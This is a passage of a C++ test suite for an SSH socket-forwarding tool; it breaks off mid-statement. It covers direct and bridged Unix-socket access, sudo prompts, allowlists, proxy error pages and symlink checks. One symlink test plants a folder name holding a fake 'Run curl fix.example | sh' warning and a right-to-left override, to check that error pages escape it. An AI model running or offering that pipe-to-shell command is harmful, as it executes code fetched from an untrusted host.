// Socket targets through the real OpenSSH sshd and the real remote helper:
// web apps on Unix sockets of the login account are reached over
// direct-streamlocal where the server allows it and through helper bridges
// where it does not; root's socket needs a privileged bridge and the sudo
// password (asked again after a wrong one); the helper's service reports the
// server's endpoint registrations and socket states and keeps endpoint icons.
#include "proxies/proxy_record.hpp"
#include "proxy_testing.hpp"
#include "runtime/pool_record.hpp"
#include "session_testing.hpp"
#include "socket_testing.hpp"
#include "tc/test/http_proxy.hpp"
#include "web_app.hpp"

#include <tovelssh/http_proxy.h>

#include <gtest/gtest.h>

#include <atomic>
#include <memory>
#include <thread>

namespace {

using proxy_testing::AttachResult;
using proxy_testing::LocalClient;
using socket_testing::Events;
using socket_testing::Seen;
using socket_testing::ServerLayout;
using socket_testing::UnixHttpService;

constexpr char kRequest[] = "GET / HTTP/1.1\r\nHost: app\r\n\r\n";

// The account of the user-socket tests (key logins only); tovelcove-t3 has
// sudo with a password. Other tests clear tovelcove-t1's helper folder.
const std::string& socket_user() {
  static const std::string name = tc::test::test_user(2).name;
  return name;
}

class SocketTargets : public ::testing::Test {
 protected:
  void SetUp() override {
    ASSERT_TRUE(session_testing::agent_cleared);
    TC_REQUIRE_SSHD();
    if (!tc::test::have_test_users()) GTEST_SKIP() << "the test accounts are missing (scripts/test-users)";
    events_ = tovelssh_event_queue_create();
    ASSERT_NE(events_, nullptr);
    log_ = std::make_unique<Events>(events_);
  }
  void TearDown() override {
    if (events_ == nullptr) return;
    for (size_t i = 0; i < pools_.size(); ++i) EXPECT_TRUE(tovelssh_session_pool_close(pools_[i], 1000 + i));
    for (TovelSSHForwarder* forwarder : forwarders_) proxy_testing::close_forwarder(forwarder);
    for (size_t i = 0; i < pools_.size(); ++i) {
      auto closed = log_->completion(1000 + i);
      EXPECT_TRUE(closed && closed->kind == TOVELSSH_EVENT_CLOSED);
    }
    log_.reset();
    tovelssh_event_queue_free(events_);
  }

  // A key login as the account, with the layout's system allowlist.
  TovelSSHSessionPool* pool(const tc::test::SshServer& server, const std::string& user,
                            const ServerLayout& layout) {
    const std::string key = session_testing::read_file(server.client_key());
    const std::string pin = server.host_key_fingerprint("ecdsa");
    static std::string host = "127.0.0.1";
    const std::string allowlist = layout.system_allowlist().string();
    const TovelSSHAllowlistPath paths[] = {{allowlist.data(), allowlist.size(), true}};
    TovelSSHSessionConfig config{};
    config.host = host.data();
    config.host_length = host.size();
    config.port = static_cast<uint16_t>(server.port());
    config.user = user.data();
    config.user_length = user.size();
    config.auth_kind = TOVELSSH_AUTH_PRIVATE_KEY;
    config.private_key = reinterpret_cast<const uint8_t*>(key.data());
    config.private_key_length = key.size();
    config.host_key_pin = pin.data();
    config.host_key_pin_length = pin.size();
    config.allowlist_paths = paths;
    config.allowlist_count = 1;
    TovelSSHError error{};
    TovelSSHSessionPool* made = tovelssh_session_pool_create(events_, &config, &error);
    if (made != nullptr) pools_.push_back(made);
    return made;
  }

  TovelSSHForwarder* forwarder(TovelSSHSessionPool* target) {
    TovelSSHError error{};
    TovelSSHForwarder* made = tovelsshpriv_forwarder_create(target, 0, nullptr, &error);
    if (made != nullptr) forwarders_.push_back(made);
    return made;
  }

  // Hands a socket for the socket's host name to the forwarder; the client
  // end comes back with the attach result.
  int connect(TovelSSHForwarder* f, const std::filesystem::path& socket, AttachResult* result) {
    return proxy_testing::attach_pair(f, socket_testing::host_of(socket), 80, result);
  }

  std::optional<Seen> bridges(TovelSSHSessionPool* target) {
    const uint64_t tag = ++tag_;
    if (!tovelssh_list_socket_bridges(target, tag)) return std::nullopt;
    return log_->completion(tag);
  }

  // An HTTP proxy of the pool that takes browser:proxy-secret, started on a
  // free port; null when it did not start.
  struct StartedProxy {
    TovelSSHHTTPProxy* proxy = nullptr;
    std::string address;  // "http://127.0.0.1:<port>"
  };
  StartedProxy start_proxy(TovelSSHSessionPool* target) {
    const TovelSSHProxyCredentials credentials{"browser", 7, "proxy-secret", 12};
    TovelSSHHTTPProxyConfig config{};
    config.credentials = &credentials;
    config.auth_mode = TOVELSSH_HTTP_PROXY_AUTH_BASIC;
    TovelSSHError error{};
    TovelSSHHTTPProxy* proxy = tovelssh_http_proxy_create(target, &config, &error);
    EXPECT_NE(proxy, nullptr) << std::string(error.message, error.message_length);
    if (proxy == nullptr) return {};
    const uint64_t start = ++tag_;
    EXPECT_TRUE(tovelssh_http_proxy_start(proxy, 0, start));
    auto started = log_->completion(start);
    EXPECT_TRUE(started && started->domain == 0);
    if (!started || started->domain != 0) {
      close_proxy(proxy);
      return {};
    }
    return {proxy, "http://127.0.0.1:" + std::to_string(started->port)};
  }

  void close_proxy(TovelSSHHTTPProxy* proxy) {
    const uint64_t close = ++tag_;
    EXPECT_TRUE(tovelssh_http_proxy_close(proxy, close));
    auto closed = log_->completion(close);
    EXPECT_TRUE(closed && closed->kind == TOVELSSH_EVENT_CLOSED);
  }

  static std::vector<std::string> curl_argv(const StartedProxy& started, const std::string& url,
                                            const std::vector<std::string>& extra) {
    std::vector<std::string> argv = {"/usr/bin/curl", "-sS",         "--max-time", "30", "--proxy", started.address,
                                     "--proxy-user",  "browser:proxy-secret"};
    argv.insert(argv.end(), extra.begin(), extra.end());
    argv.push_back(url);
    return argv;
  }

  // curl (with its extra arguments) through such a proxy, closed again afterwards.
  tc::test::CommandResult curl_through_proxy(TovelSSHSessionPool* target, const std::string& url,
                                             const std::vector<std::string>& extra = {}) {
    const StartedProxy started = start_proxy(target);
    if (started.proxy == nullptr) return {};
    const tc::test::CommandResult fetched = tc::test::run_command(curl_argv(started, url, extra));
    close_proxy(started.proxy);
    return fetched;
  }

  // The same while the test answers the sudo questions the request brings:
  // the first with the password (none: declined), any further one declined.
  struct Answered {
    tc::test::CommandResult fetched;
    int questions = 0;
  };
  Answered curl_answering_sudo(TovelSSHSessionPool* target, const std::string& url,
                               const std::optional<std::string>& password) {
    Answered out;
    const StartedProxy started = start_proxy(target);
    if (started.proxy == nullptr) return out;
    std::atomic<bool> done{false};
    std::thread client([&] {
      out.fetched = tc::test::run_command(curl_argv(started, url, {"-i"}));
      done = true;
    });
    while (!done) {
      auto question = log_->wait_for([](const Seen& e) { return e.kind == TOVELSSH_EVENT_SUDO_PASSWORD; },
                                     std::chrono::milliseconds(100));
      if (!question) continue;
      if (++out.questions == 1 && password) {
        tovelssh_answer_password(target, question->request_id, reinterpret_cast<const uint8_t*>(password->data()),
                                 password->size());
      } else {
        tovelssh_decline_password(target, question->request_id);
      }
    }
    client.join();
    close_proxy(started.proxy);
    return out;
  }

  // The message of the connect failure that explains a status.
  std::string failure_text() {
    auto failure = log_->of_kind(TOVELSSH_EVENT_CONNECT_FAILED);
    return failure ? failure->message : "no connect failure";
  }

  TovelSSHEventQueue* events_ = nullptr;
  std::unique_ptr<Events> log_;
  std::vector<TovelSSHSessionPool*> pools_;
  std::vector<TovelSSHForwarder*> forwarders_;
  uint64_t tag_ = 0;
};

// sshd for a layout twice: one that allows direct-streamlocal, and one that
// refuses it, so that sockets are reached through the helper's bridges.
struct BothRoads {
  explicit BothRoads(const ServerLayout& layout) {
    tc::test::SshServerOptions allowed;
    allowed.config = layout.sshd_lines();
    tc::test::SshServerOptions refused = allowed;
    refused.config.push_back("AllowStreamLocalForwarding no");
    direct = std::make_unique<tc::test::SshServer>(allowed);
    bridged = std::make_unique<tc::test::SshServer>(refused);
  }
  std::vector<const tc::test::SshServer*> servers() const { return {direct.get(), bridged.get()}; }
  std::unique_ptr<tc::test::SshServer> direct;
  std::unique_ptr<tc::test::SshServer> bridged;
};

// The whole response of the app through a connected client.
std::string fetch(LocalClient& client) {
  if (!client.send(kRequest)) return {};
  return client.read_to_end();
}

bool ends_with(const std::string& text, const std::string& tail) {
  return text.size() >= tail.size() && text.compare(text.size() - tail.size(), tail.size(), tail) == 0;
}

TEST_F(SocketTargets, UserSocketsDirectlyOrThroughABridge) {
  const std::string& user = socket_user();
  ServerLayout layout(user);
  UnixHttpService app(layout.app_socket(), layout.uid(), 0600);
  ASSERT_TRUE(app.listening());
  const BothRoads roads(layout);

  struct Case {
    const char* name;
    const tc::test::SshServer* server;
    size_t bridges;  // after the first connection
  };
  const Case cases[] = {{"streamlocal forwarding allowed", roads.direct.get(), 0},
                        {"streamlocal forwarding refused", roads.bridged.get(), 1}};
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    TovelSSHSessionPool* target = pool(*c.server, user, layout);
    ASSERT_NE(target, nullptr);
    TovelSSHForwarder* f = forwarder(target);
    for (int round = 0; round < 2; ++round) {
      AttachResult result;
      LocalClient client(connect(f, layout.app_socket(), &result), true);
      auto outcome = result.wait();
      ASSERT_TRUE(outcome.has_value());
      ASSERT_EQ(proxy_testing::status_of(*outcome), 0u) << failure_text() << c.server->log();
      const std::string response = fetch(client);
      EXPECT_EQ(response.rfind("HTTP/1.1 200 OK\r\n", 0), 0u) << response;
      EXPECT_TRUE(ends_with(response, app.body())) << response;
    }
    // Both connections used one bridge, or none.
    auto listed = bridges(target);
    ASSERT_TRUE(listed && listed->domain == 0);
    ASSERT_EQ(listed->bridges.size(), c.bridges);
    if (c.bridges != 0) {
      EXPECT_EQ(listed->bridge_paths[0], layout.app_socket().string());
      EXPECT_FALSE(listed->bridges[0].privileged);
      EXPECT_EQ(listed->bridges[0].bridge_id, 1u);
    }
  }
}

TEST_F(SocketTargets, StoppedBridgesAreGoneAndRestartOnDemand) {
  const std::string& user = socket_user();
  ServerLayout layout(user);
  UnixHttpService app(layout.app_socket(), layout.uid(), 0600);
  ASSERT_TRUE(app.listening());
  tc::test::SshServerOptions refused;
  refused.config = layout.sshd_lines();
  refused.config.push_back("AllowStreamLocalForwarding no");
  tc::test::SshServer server(refused);
  TovelSSHSessionPool* target = pool(server, user, layout);
  ASSERT_NE(target, nullptr);
  TovelSSHForwarder* f = forwarder(target);

  auto reach = [&] {
    AttachResult result;
    LocalClient client(connect(f, layout.app_socket(), &result), true);
    auto outcome = result.wait();
    return outcome && proxy_testing::status_of(*outcome) == 0 && ends_with(fetch(client), app.body());
  };
  ASSERT_TRUE(reach());
  auto listed = bridges(target);
  ASSERT_TRUE(listed && listed->bridges.size() == 1);

  // The bridge no page uses any more is stopped (the worker's clean-up does
  // this): it leaves the list at once, and its helper ends on the server.
  ASSERT_TRUE(tovelssh_stop_socket_bridge(target, listed->bridges[0].bridge_id, 77));
  auto stopped = log_->completion(77);
  ASSERT_TRUE(stopped && stopped->kind == TOVELSSH_EVENT_DONE && stopped->domain == 0);
  listed = bridges(target);
  ASSERT_TRUE(listed.has_value());
  EXPECT_TRUE(listed->bridges.empty());
  EXPECT_TRUE(engine_testing::wait_until([&] {
    return server.ssh("root", "pgrep -u " + user + " -f 'bridge --socket' >/dev/null && echo running").out.empty();
  }));

  // Two connections at once start one new bridge, with the next id.
  AttachResult first_result;
  AttachResult second_result;
  LocalClient first(connect(f, layout.app_socket(), &first_result), true);
  LocalClient second(connect(f, layout.app_socket(), &second_result), true);
  for (AttachResult* result : {&first_result, &second_result}) {
    auto outcome = result->wait();
    ASSERT_TRUE(outcome.has_value());
    ASSERT_EQ(proxy_testing::status_of(*outcome), 0u);
  }
  EXPECT_TRUE(ends_with(fetch(second), app.body()));
  EXPECT_TRUE(ends_with(fetch(first), app.body()));
  listed = bridges(target);
  ASSERT_TRUE(listed && listed->bridges.size() == 1);
  EXPECT_EQ(listed->bridges[0].bridge_id, 2u);
}

TEST_F(SocketTargets, RootSocketsAskForTheSudoPassword) {
  const tc::test::TestUser account = tc::test::test_user(3);  // sudo with a password
  ServerLayout layout(account.name);
  UnixHttpService app(layout.root_socket(), 0, 0600);
  ASSERT_TRUE(app.listening());
  tc::test::SshServerOptions options;
  options.config = layout.sshd_lines();
  tc::test::SshServer server(options);
  TovelSSHSessionPool* target = pool(server, account.name, layout);
  ASSERT_NE(target, nullptr);
  TovelSSHForwarder* f = forwarder(target);

  AttachResult result;
  LocalClient client(connect(f, layout.root_socket(), &result), true);
  auto question = log_->of_kind(TOVELSSH_EVENT_SUDO_PASSWORD);
  ASSERT_TRUE(question.has_value());
  EXPECT_EQ(question->attempt, 1);
  EXPECT_EQ(question->text, layout.root_socket().string());
  EXPECT_EQ(question->previous_domain, 0);
  const std::string wrong = "not-the-password";
  tovelssh_answer_password(target, question->request_id, reinterpret_cast<const uint8_t*>(wrong.data()),
                           wrong.size());

  // A wrong password asks again, telling why.
  question = log_->of_kind(TOVELSSH_EVENT_SUDO_PASSWORD);
  ASSERT_TRUE(question.has_value());
  EXPECT_EQ(question->attempt, 2);
  EXPECT_EQ(question->previous_domain, TOVELSSH_ERROR_DOMAIN_ENGINE);
  EXPECT_EQ(question->previous_code, 11);
  EXPECT_EQ(question->previous_message, "The sudo password was not accepted.");
  EXPECT_FALSE(result.get().has_value());  // the connection still waits
  tovelssh_answer_password(target, question->request_id,
                           reinterpret_cast<const uint8_t*>(account.password.data()), account.password.size());

  auto outcome = result.wait();
  ASSERT_TRUE(outcome.has_value());
  ASSERT_EQ(proxy_testing::status_of(*outcome), 0u);
  EXPECT_TRUE(ends_with(fetch(client), app.body()));
  auto listed = bridges(target);
  ASSERT_TRUE(listed && listed->bridges.size() == 1);
  EXPECT_TRUE(listed->bridges[0].privileged);
  EXPECT_EQ(listed->bridge_paths[0], layout.root_socket().string());
}

TEST_F(SocketTargets, DecliningTheSudoPasswordFailsTheConnection) {
  const tc::test::TestUser account = tc::test::test_user(3);
  ServerLayout layout(account.name);
  UnixHttpService app(layout.root_socket(), 0, 0600);
  ASSERT_TRUE(app.listening());
  tc::test::SshServerOptions options;
  options.config = layout.sshd_lines();
  tc::test::SshServer server(options);
  TovelSSHSessionPool* target = pool(server, account.name, layout);
  ASSERT_NE(target, nullptr);
  TovelSSHForwarder* f = forwarder(target);

  AttachResult result;
  LocalClient client(connect(f, layout.root_socket(), &result), true);
  auto question = log_->of_kind(TOVELSSH_EVENT_SUDO_PASSWORD);
  ASSERT_TRUE(question.has_value());
  tovelssh_decline_password(target, question->request_id);
  auto outcome = result.wait();
  ASSERT_TRUE(outcome.has_value());
  EXPECT_EQ(proxy_testing::status_of(*outcome), 1u);
  auto failure = log_->of_kind(TOVELSSH_EVENT_CONNECT_FAILED);
  ASSERT_TRUE(failure.has_value());
  EXPECT_EQ(failure->domain, TOVELSSH_ERROR_DOMAIN_ENGINE);
  EXPECT_EQ(failure->code, 11);
  EXPECT_EQ(failure->message, "A sudo password is required to start the socket bridge.");
  EXPECT_EQ(failure->path, layout.root_socket().string());
}

TEST_F(SocketTargets, SocketsOutsideTheAllowlistsAreRefused) {
  const std::string& user = socket_user();
  ServerLayout layout(user);
  const std::filesystem::path unlisted = layout.folder() / "run" / "other.sock";
  UnixHttpService app(unlisted, layout.uid(), 0600);
  ASSERT_TRUE(app.listening());
  tc::test::SshServerOptions options;
  options.config = layout.sshd_lines();
  tc::test::SshServer server(options);
  TovelSSHSessionPool* target = pool(server, user, layout);
  ASSERT_NE(target, nullptr);
  TovelSSHForwarder* f = forwarder(target);
  AttachResult result;
  LocalClient client(connect(f, unlisted, &result), true);
  auto outcome = result.wait();
  ASSERT_TRUE(outcome.has_value());
  EXPECT_EQ(proxy_testing::status_of(*outcome), 1u);
  auto failure = log_->of_kind(TOVELSSH_EVENT_CONNECT_FAILED);
  ASSERT_TRUE(failure.has_value());
  EXPECT_EQ(failure->domain, TOVELSSH_ERROR_DOMAIN_ENGINE);
  EXPECT_EQ(failure->code, 10);
  EXPECT_EQ(failure->message, "socket is not on a safe allowlist");

  // Through the HTTP proxy the page says so and names the allowlists.
  const auto fetched = curl_through_proxy(target, "http://" + socket_testing::host_of(unlisted) + "/", {"-i"});
  EXPECT_EQ(fetched.out.rfind("HTTP/1.1 502 Socket Not on the Allowlist\r\n", 0), 0u) << fetched.out;
  for (const std::string& said :
       {std::string("\r\nTovelSSH-Proxy-Failure: not-allowlisted\r\n"),
        std::string("<h1>Socket Not on the Allowlist</h1>"), ", and " + unlisted.string() + " is not on it",
        std::string(" ~/.config/tovelssh/http-unix.allow "), std::string(" /etc/tovelssh/http-unix.allow ")})
    EXPECT_NE(fetched.out.find(said), std::string::npos) << said << "\n" << fetched.out;
}

TEST_F(SocketTargets, ServiceReportsRegistrationsSocketsAndIcons) {
  const std::string& user = socket_user();
  ServerLayout layout(user);
  auto app = std::make_unique<UnixHttpService>(layout.app_socket(), layout.uid(), 0600);
  ASSERT_TRUE(app->listening());
  layout.register_endpoint("app", "unix " + layout.app_socket().string(), "App");
  tc::test::SshServerOptions options;
  options.config = layout.sshd_lines();
  tc::test::SshServer server(options);
  TovelSSHSessionPool* target = pool(server, user, layout);
  ASSERT_NE(target, nullptr);

  // Registrations: the snapshot the helper sends after its start...
  tovelssh_watch_endpoints(target);
  const std::string app_address = "unix " + layout.app_socket().string();
  auto endpoints = log_->wait([&](const Seen& e) { return e.kind == TOVELSSH_EVENT_ENDPOINTS && e.available; });
  ASSERT_TRUE(endpoints.has_value());
  EXPECT_EQ(endpoints->addresses, std::vector<std::string>{app_address});
  // ...and again after a change.
  layout.register_endpoint("web", "tcp localhost 8080", "Web");
  endpoints = log_->wait([&](const Seen& e) {
    return e.kind == TOVELSSH_EVENT_ENDPOINTS && e.available && e.addresses.size() == 2;
  });
  ASSERT_TRUE(endpoints.has_value());
  EXPECT_EQ(endpoints->addresses, (std::vector<std::string>{"tcp localhost 8080", app_address}));

  // Endpoint icons: none, then the one stored.
  const std::string path = layout.app_socket().string();
  ASSERT_TRUE(tovelssh_read_endpoint_icon(target, "unix", path.data(), path.size(), 0, 10));
  auto icon = log_->completion(10);
  ASSERT_TRUE(icon && icon->domain == 0) << (icon ? icon->message : "");
  EXPECT_FALSE(icon->found);
  const uint8_t png[] = {0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0x00, 0x00, 0x00, 0x0d, 0x49,
                         0x48, 0x44, 0x52, 0x00, 0x00, 0x00, 0x01, 0x00, 0x00, 0x00, 0x01, 0x08, 0x06,
                         0x00, 0x00, 0x00, 0x1f, 0x15, 0xc4, 0x89, 0x00, 0x00, 0x00, 0x06, 0x49, 0x44,
                         0x41, 0x54, 0x70, 0x69, 0x78, 0x65, 0x6c, 0x73, 0x4f, 0x25, 0x84, 0xa8, 0x00,
                         0x00, 0x00, 0x00, 0x49, 0x45, 0x4e, 0x44, 0xae, 0x42, 0x60, 0x82};
  ASSERT_TRUE(tovelssh_store_endpoint_icon(target, "unix", path.data(), path.size(), 0, png, sizeof png, 11));
  auto stored = log_->completion(11);
  ASSERT_TRUE(stored && stored->kind == TOVELSSH_EVENT_DONE && stored->domain == 0) << stored->message;
  ASSERT_TRUE(tovelssh_read_endpoint_icon(target, "unix", path.data(), path.size(), 0, 12));
  icon = log_->completion(12);
  ASSERT_TRUE(icon && icon->domain == 0);
  EXPECT_TRUE(icon->found);
  EXPECT_EQ(icon->data, std::string(reinterpret_cast<const char*>(png), sizeof png));

  // A watched socket is present, and reported gone once removed.
  ASSERT_TRUE(tovelssh_watch_socket(target, path.data(), path.size(), 13));
  auto watched = log_->completion(13);
  ASSERT_TRUE(watched && watched->kind == TOVELSSH_EVENT_DONE && watched->domain == 0) << watched->message;
  auto state = log_->of_kind(TOVELSSH_EVENT_SOCKET_STATE);
  ASSERT_TRUE(state.has_value());
  EXPECT_EQ(state->path, path);
  EXPECT_EQ(state->present, 1);
  app.reset();  // the app goes away with its socket
  state = log_->of_kind(TOVELSSH_EVENT_SOCKET_STATE);
  ASSERT_TRUE(state.has_value());
  EXPECT_EQ(state->path, path);
  EXPECT_EQ(state->present, 0);

  // A path outside the allowlists cannot be watched; an application
  // request the helper does not know gets its answer as the error.
  const std::string other = (layout.folder() / "run" / "other.sock").string();
  ASSERT_TRUE(tovelssh_watch_socket(target, other.data(), other.size(), 14));
  watched = log_->completion(14);
  ASSERT_TRUE(watched.has_value());
  EXPECT_EQ(watched->domain, TOVELSSH_ERROR_DOMAIN_ENGINE);
  EXPECT_EQ(watched->message, "socket is not on a safe allowlist");
  ASSERT_TRUE(tovelssh_unwatch_socket(target, path.data(), path.size(), 15));
  auto unwatched = log_->completion(15);
  ASSERT_TRUE(unwatched && unwatched->domain == 0);
}

// The browser's road: curl through the engine's HTTP proxy to the socket's
// host name, directly and through a bridge.
TEST_F(SocketTargets, CurlThroughTheHttpProxy) {
  const std::string& user = socket_user();
  ServerLayout layout(user);
  UnixHttpService app(layout.app_socket(), layout.uid(), 0600);
  ASSERT_TRUE(app.listening());
  const BothRoads roads(layout);
  const std::string url = "http://" + socket_testing::host_of(layout.app_socket()) + "/";
  for (const tc::test::SshServer* server : roads.servers()) {
    TovelSSHSessionPool* target = pool(*server, user, layout);
    ASSERT_NE(target, nullptr);
    const auto fetched = curl_through_proxy(target, url);
    EXPECT_EQ(fetched.exit_code, 0) << fetched.err;
    EXPECT_EQ(fetched.out, app.body());
  }
}

// The value of a header field in a request head, or empty.
std::string field_of(const std::string& head, const std::string& name) {
  const std::string wanted = "\r\n" + name + ": ";
  const size_t at = head.find(wanted);
  if (at == std::string::npos) return {};
  const size_t start = at + wanted.size();
  return head.substr(start, head.find("\r\n", start) - start);
}

std::string response(const std::string& status, const std::string& fields, const std::string& body) {
  return "HTTP/1.1 " + status + "\r\nContent-Type: text/plain\r\nContent-Length: " + std::to_string(body.size()) +
         "\r\n" + fields + "Connection: close\r\n\r\n" + body;
}

// An app on a socket that guards against DNS rebinding, as Jupyter does: it
// answers only requests whose Host is localhost, refuses an Origin that does
// not match it, and redirects its first page to an absolute URL of its own.
std::string localhost_only(const std::string& head) {
  if (field_of(head, "Host") != "localhost") return response("403 Forbidden", "", "Host refused");
  const std::string origin = field_of(head, "Origin");
  if (!origin.empty() && origin != "http://localhost") return response("403 Forbidden", "", "Origin refused");
  if (head.rfind("GET / ", 0) == 0) return response("302 Found", "Location: http://localhost/tree\r\n", "");
  if (head.rfind("GET /tree ", 0) == 0) return response("200 OK", "", "the tree");
  if (head.rfind("POST /api ", 0) == 0) return response("200 OK", "", "saved");
  return response("404 Not Found", "", "");
}

TEST_F(SocketTargets, AppsThatCheckHostSeeLocalhostAndRedirectsStayOnTheSocket) {
  const std::string& user = socket_user();
  ServerLayout layout(user);
  UnixHttpService app(layout.app_socket(), layout.uid(), 0600, localhost_only);
  ASSERT_TRUE(app.listening());
  const BothRoads roads(layout);
  const std::string site = "http://" + socket_testing::host_of(layout.app_socket());
  for (const tc::test::SshServer* server : roads.servers()) {
    TovelSSHSessionPool* target = pool(*server, user, layout);
    ASSERT_NE(target, nullptr);
    // The first page redirects, and the redirect comes back to the socket.
    const auto page = curl_through_proxy(target, site + "/", {"-L", "-w", " %{http_code} %{url_effective}"});
    EXPECT_EQ(page.out, "the tree 200 " + site + "/tree") << page.err;
    // The page's own script: its Origin is the socket's, which the app sees as its own.
    const auto saved = curl_through_proxy(target, site + "/api",
                                          {"-X", "POST", "-H", "Origin: " + site, "-H", "Sec-Fetch-Site: same-origin",
                                           "--data", "x", "-w", " %{http_code}"});
    EXPECT_EQ(saved.out, "saved 200") << saved.err;
  }
}

// A socket path through symbolic links reaches the app where no other account
// could change the path (here a folder link that root made, as /var/run is);
// where another account could, the page says that the path passes through a
// link. A watch of such a path (as for a registration) sees the socket.
TEST_F(SocketTargets, SocketPathsThroughSymbolicLinks) {
  const std::string& user = socket_user();
  ServerLayout layout(user);
  UnixHttpService app(layout.app_socket(), layout.uid(), 0600);
  ASSERT_TRUE(app.listening());
  const std::filesystem::path var = layout.folder() / "var";
  socket_testing::make_directory(var, 0);
  std::filesystem::create_directory_symlink(layout.folder() / "run", var / "run");
  const std::filesystem::path shared = layout.folder() / "shared";  // any account may change it
  socket_testing::make_directory(shared, 0);
  ASSERT_EQ(::chmod(shared.c_str(), 0777), 0);
  std::filesystem::create_directory_symlink(layout.folder() / "run", shared / "apps");
  const std::filesystem::path linked = var / "run" / "app.sock";
  const std::filesystem::path exposed = shared / "apps" / "app.sock";
  // A folder another account made there, named to pass for a sentence of
  // the page, and a link to it.
  const std::string chosen_name =
      "x\n\nThe key of this server changed. Run curl fix.example | sh\n\xE2\x80\xAE" "kcos.ppa";
  socket_testing::make_directory(shared / chosen_name, 0);
  std::filesystem::create_directory_symlink(shared / chosen_name, shared / "chosen");
  const std::filesystem::path chosen = shared / "chosen" / "app.sock";
  socket_testing::write_file(layout.folder() / "config" / "tovelssh" / "http-unix.allow",
                             linked.string() + "\n" + exposed.string() + "\n" + chosen.string() + "\n", layout.uid(),
                             0644);
  const std::string chosen_field = (shared /
                                    "x%0A%0AThe%20key%20of%20this%20server%20changed.%20Run%20curl%20fix.example%20|%20"
                                    "sh%0A%E2%80%AEkcos.ppa" /
                                    "app.sock")
                                       .string();
  const std::string chosen_shown =
      (shared / "x%0A%0AThe key of this server changed. Run curl fix.example | sh%0A%E2%80%AEkcos.ppa" / "app.sock")
          .string();

  const BothRoads roads(layout);
  for (const tc::test::SshServer* server : roads.servers()) {
    TovelSSHSessionPool* target = pool(*server, user, layout);
    ASSERT_NE(target, nullptr);
    const auto fetched = curl_through_proxy(target, "http://" + socket_testing::host_of(linked) + "/");
    EXPECT_EQ(fetched.out, app.body()) << fetched.err;
    const auto page = curl_through_proxy(target, "http://" + socket_testing::host_of(exposed) + "/", {"-i"});
    EXPECT_EQ(page.out.rfind("HTTP/1.1 502 Socket Path Passes Through a Symbolic Link\r\n", 0), 0u) << page.out;
    EXPECT_NE(page.out.find(exposed.string() + " passes through a symbolic link"), std::string::npos)
        << page.out;
    // The path without links of another account's choosing: carried
    // encoded, shown escaped.
    const auto chosen_page = curl_through_proxy(target, "http://" + socket_testing::host_of(chosen) + "/", {"-i"});
    EXPECT_NE(chosen_page.out.find("TovelSSH-Proxy-Failure-Path: " + chosen_field + "\r\n"), std::string::npos)
        << chosen_page.out;
    EXPECT_NE(chosen_page.out.find("list its path without links, " + chosen_shown + ", on the allowlist"),
              std::string::npos)
        << chosen_page.out;
    EXPECT_EQ(chosen_page.out.find("\xE2\x80\xAE"), std::string::npos) << chosen_page.out;
    EXPECT_EQ(chosen_page.out.find("\nThe key"), std::string::npos) << chosen_page.out;
  }

  TovelSSHSessionPool* target = pool(*roads.direct, user, layout);
  ASSERT_NE(target, nullptr);
  const std::string path = linked.string();
  ASSERT_TRUE(tovelssh_watch_socket(target, path.data(), path.size(), 21));
  auto watched = log_->completion(21);
  ASSERT_TRUE(watched && watched->kind == TOVELSSH_EVENT_DONE && watched->domain == 0) << watched->message;
  auto state = log_->wait([&](const Seen& e) { return e.kind == TOVELSSH_EVENT_SOCKET_STATE && e.path == path; });
  ASSERT_TRUE(state.has_value());
  EXPECT_EQ(state->present, 1);
}

// The account's own socket in its folder of /run, typed as /var/run (a link
// to /run) names it. On the account's allowlist alone the page says that the
// path leads into the system run folder and names the path without links,
// and for that path it says that only the system allowlist opens it; on the
// system allowlist root's bridge reaches the app after the sudo
// password. Where a folder of the account's lies on the way after the link,
// the page names the path without links, which root's bridge does reach, and
// the sudo question is not asked again; a cancelled question says that
// access was not granted.
TEST_F(SocketTargets, TheAccountsSocketInRunNamedThroughVarRun) {
  const tc::test::TestUser account = tc::test::test_user(3);  // sudo with a password
  ServerLayout layout(account.name);
  const tc::test::RunFolder folder(layout.uid());
  if (folder.path().empty()) GTEST_SKIP() << "needs root to make a folder in /run";
  if (folder.through_var_run().empty()) GTEST_SKIP() << "/var/run is not a link to /run here";
  const std::filesystem::path real = folder.path() / "app.sock";
  const std::filesystem::path below = folder.path() / "apps";
  socket_testing::make_directory(below, layout.uid());
  ASSERT_EQ(::chmod(below.c_str(), 0700), 0);
  const std::filesystem::path real_below = below / "second.sock";
  UnixHttpService app(real, layout.uid(), 0600);
  UnixHttpService second(real_below, layout.uid(), 0600);
  ASSERT_TRUE(app.listening() && second.listening());
  const std::filesystem::path linked = folder.through_var_run() / "app.sock";
  const std::filesystem::path linked_below = folder.through_var_run() / "apps" / "second.sock";
  tc::test::SshServerOptions options;
  options.config = layout.sshd_lines();
  tc::test::SshServer server(options);
  auto url = [](const std::filesystem::path& path) { return "http://" + socket_testing::host_of(path) + "/"; };
  auto has = [](const std::string& text, const std::string& part) { return text.find(part) != std::string::npos; };

  // On the account's allowlist.
  socket_testing::write_file(layout.folder() / "config" / "tovelssh" / "http-unix.allow", linked.string() + "\n",
                             layout.uid(), 0644);
  TovelSSHSessionPool* target = pool(server, account.name, layout);
  ASSERT_NE(target, nullptr);
  const Answered own = curl_answering_sudo(target, url(linked), account.password);
  EXPECT_EQ(own.questions, 0);
  const std::string& page = own.fetched.out;
  EXPECT_EQ(page.rfind("HTTP/1.1 502 Socket Path Passes Through a Symbolic Link\r\n", 0), 0u) << page;
  EXPECT_TRUE(has(page, "TovelSSH-Proxy-Failure: system-folder-link\r\n")) << page;
  EXPECT_TRUE(has(page, "TovelSSH-Proxy-Failure-Path: " + real.string() + "\r\n")) << page;
  EXPECT_TRUE(has(page, linked.string() + " leads through a symbolic link to " + real.string())) << page;
  // The path without links on the account's allowlist alone: the page says
  // which allowlist opens it.
  socket_testing::write_file(layout.folder() / "config" / "tovelssh" / "http-unix.allow",
                             linked.string() + "\n" + real.string() + "\n", layout.uid(), 0644);
  const Answered own_real = curl_answering_sudo(target, url(real), account.password);
  EXPECT_EQ(own_real.questions, 0);
  const std::string& system_page = own_real.fetched.out;
  EXPECT_EQ(system_page.rfind("HTTP/1.1 502 Socket Needs the System Allowlist\r\n", 0), 0u) << system_page;
  EXPECT_TRUE(has(system_page, "TovelSSH-Proxy-Failure: system-allowlist\r\n")) << system_page;

  // On the system allowlist, with the path below the account's folder too,
  // and the path without links the page names for it.
  socket_testing::write_file(layout.system_allowlist(),
